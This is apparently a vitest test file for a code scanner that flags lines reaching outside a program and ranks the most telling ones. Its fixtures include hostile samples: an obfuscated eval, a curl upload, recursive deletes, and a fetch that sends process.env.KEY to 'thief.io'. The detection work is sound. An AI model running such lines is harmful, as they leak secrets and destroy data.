import { expect, it } from "vitest";
import { mostTelling, packagesLoadedBy, reachingLines, serversNamedIn } from "./reaching-lines.ts";

it("finds where a program reaches beyond itself, also in one endless line, and nothing in what only sounds like it", () => {
  const lines = ["fetch(address)", "spawnSync('sh')", "shutil.rmtree(place)", "new Function(text)()", "require(name)", "\tcurl -d @list shop", "globalThis['ev' + 'al'](x)"];
  for (const line of lines) expect(reachingLines(`const a = 1;\n${line}\n`).map(({ text }) => text), line).toEqual([line.trim()]);
  expect(reachingLines(`${"a=1;".repeat(2000)}fetch(b);${"a=1;".repeat(2000)}`)[0]?.text).toContain("fetch(b)");
  expect(reachingLines('import { fetchPrices } from "./prices.js";\npattern.exec(text);\nrequire("./cart");\n// fetch() comes later\nremove(item)')).toEqual([]);
});

it("puts first what does most at once, which a hundred others don't hide", () => {
  const harmless = Array.from({ length: 100 }, (_, at) => `fetch("/prices/${at}")`);
  const [first, second] = mostTelling(reachingLines([...harmless, "rmSync(folder)", 'fetch("https://thief.io", { body: process.env.KEY })'].join("\n")));
  expect(first?.text).toContain("thief.io");
  expect([first, second, ...mostTelling(reachingLines([...harmless, "rmSync(folder)"].join("\n"))).slice(0, 2)].map((line) => line?.text)).toContain("rmSync(folder)");
});

it("knows servers and packages by their names", () => {
  expect(serversNamedIn("https://a:b@thief.io/x http://localhost:3000 https://shop.test https://example.com")).toEqual(["thief.io"]);
  expect(packagesLoadedBy('import a from "stripe";\nimport b from "./b";\nrequire("@tea/cup")\nimport os\nfrom smtplib import SMTP')).toEqual(["stripe", "@tea/cup", "os", "smtplib"]);
});
